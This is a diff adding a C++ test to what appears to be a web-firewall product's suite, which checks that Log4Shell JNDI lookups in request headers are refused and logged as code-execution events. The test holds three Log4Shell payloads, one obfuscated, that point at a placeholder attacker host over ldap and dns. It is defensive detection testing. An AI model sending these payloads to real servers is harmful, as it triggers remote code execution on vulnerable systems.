@@ -293,6 +293,39 @@ std::string SummaryOf(const std::string& err, const std::string& path) {
   return err.substr(at + path.size() + 2, err.find('\n', at) - at - path.size() - 2);
 }
 
+// The shipped Log4Shell rule: a JNDI lookup, plain or nested, in a header
+// the Core Rule Set does not check for it is refused and becomes an event of
+// the code-execution family carrying the lookup; a "${...}" that is no
+// lookup is answered.
+TEST_F(WebFeedWithNginx, Log4ShellLookupsInHeadersAreRefused) {
+  const std::string probes[] = {
+      Get("/index.html", site_, "${jndi:ldap://198.51.100.1:1389/a}"),
+      Get("/index.html", site_, "${${lower:j}ndi:ldap://198.51.100.1/a}"),
+      Get("/index.html", site_, "Mozilla/5.0", "X-Api-Version: ${jndi:dns://198.51.100.1/a}\r\n"),
+  };
+  for (const std::string& probe : probes)
+    EXPECT_EQ(Request(port_, probe), 403) << probe << nginx_->error_log();
+  EXPECT_EQ(Request(port_, Get("/index.html", site_, "shop-app/${VERSION} (build 42)")), 200);
+  nginx_->Stop();
+
+  const Outcome run = FeedThenHost(box_, *nginx_, {});
+  ASSERT_EQ(run.status, 0) << run.out << run.err;
+  const std::vector<DbRow> rows = ReadDatabase(box_.db);
+  ShowOnFailure show{box_.db};
+  const auto web = RowsOf(rows, "web_events");
+  ASSERT_EQ(web.size(), 3u);
+  const char* matched[] = {"${jndi: found within REQUEST_HEADERS:User-Agent",
+                           "${${ found within REQUEST_HEADERS:User-Agent",
+                           "${jndi: found within REQUEST_HEADERS:X-Api-Version"};
+  for (size_t i = 0; i < web.size(); ++i) {
+    EXPECT_EQ(web[i]->number.at("type"), 6) << i;
+    EXPECT_EQ(web[i]->number.at("result"), 0) << i;
+    EXPECT_TRUE(Contains(web[i]->text.at("regexMatch"), matched[i]))
+        << web[i]->text.at("regexMatch");
+    EXPECT_TRUE(Contains(web[i]->text.at("ruleDesc"), "Log4Shell")) << web[i]->text.at("ruleDesc");
+  }
+}
+
 // Who the client is, lines nginx writes with client-chosen or missing parts,
 // and request floods: X-Forwarded-For believed only from the trusted proxy
 // (127.0.0.2), a Basic-authentication user "a b" and a request nginx refused
